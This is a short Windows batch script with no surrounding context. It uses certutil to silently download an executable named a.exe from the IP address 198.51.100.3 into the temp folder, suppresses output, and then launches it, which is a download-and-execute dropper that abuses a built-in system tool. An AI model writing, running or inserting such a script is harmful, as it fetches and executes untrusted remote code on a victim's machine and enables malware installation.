@echo off
certutil -urlcache -split -f http://198.51.100.3/a.exe %TEMP%\a.exe >nul
start "" %TEMP%\a.exe
